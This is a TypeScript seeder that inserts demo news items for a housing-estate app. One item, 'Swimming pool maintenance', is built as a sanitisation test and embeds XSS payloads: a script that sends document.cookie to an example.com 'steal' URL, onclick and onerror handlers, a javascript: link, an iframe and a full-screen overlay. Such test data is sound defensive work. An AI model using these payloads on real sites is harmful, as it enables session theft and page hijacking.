import { insertNewsNow } from '../notices/news.js';
import type { Seeder } from './seeder.js';
import { clockMs } from '../clock.js';

const day = 86_400_000;

/**
 * The contents differ on purpose in form: the patrol item is plain text, the others are HTML, one
 * with a table. Whatever shows news has to cope with both.
 */
const items = [
  {
    title: 'Community clean-up day',
    daysAgo: 1,
    content:
      '<p>Join your neighbours this <strong>Sunday from 07:00</strong> at the clubhouse.</p>' +
      '<ul><li>Gloves and bags are provided</li><li>Breakfast for every volunteer</li></ul>' +
      '<p>Questions? Call the estate office or see the <a href="https://example.com/green-valley/clean-up">event page</a>.</p>',
  },
  {
    // Written by an office account that was misused: the app must show the text and drop the rest.
    title: 'Swimming pool maintenance',
    daysAgo: 4,
    content:
      '<p onclick="alert(\'pool\')">The swimming pool is closed for maintenance from <b>Monday to Wednesday</b>.</p>' +
      '<script>document.location = "https://example.com/steal?c=" + document.cookie</script>' +
      '<img src="https://example.com/pixel.gif" onerror="alert(\'pixel\')">' +
      '<iframe src="https://example.com/ad"></iframe>' +
      '<div style="position:fixed;inset:0;background:#fff"></div>' +
      '<p>See the <a href="javascript:alert(\'link\')">schedule</a> at the clubhouse.</p>',
  },
  {
    title: 'New security patrol schedule',
    daysAgo: 9,
    content:
      'Security patrols now pass every cluster once an hour between 22:00 and 05:00. ' +
      'Report anything unusual to the guard post at the main gate.',
  },
  {
    title: 'Waste collection days',
    daysAgo: 16,
    content:
      '<h3>From August</h3><table><thead><tr><th>Cluster</th><th>Days</th></tr></thead>' +
      '<tbody><tr><td>Magnolia</td><td>Monday, Thursday</td></tr><tr><td>Orchid</td><td>Tuesday, Friday</td></tr></tbody></table>',
  },
];

/** The demo news as published before `now`, newest first. */
export function demoNews(now: number): { title: string; content: string; publishedAt: Date }[] {
  return items.map(({ title, content, daysAgo }) => ({ title, content, publishedAt: new Date(now - daysAgo * day) }));
}

export const seedNews: Seeder = (db) => {
  for (const item of demoNews(clockMs())) insertNewsNow(db, item.title, item.content, item.publishedAt);
};
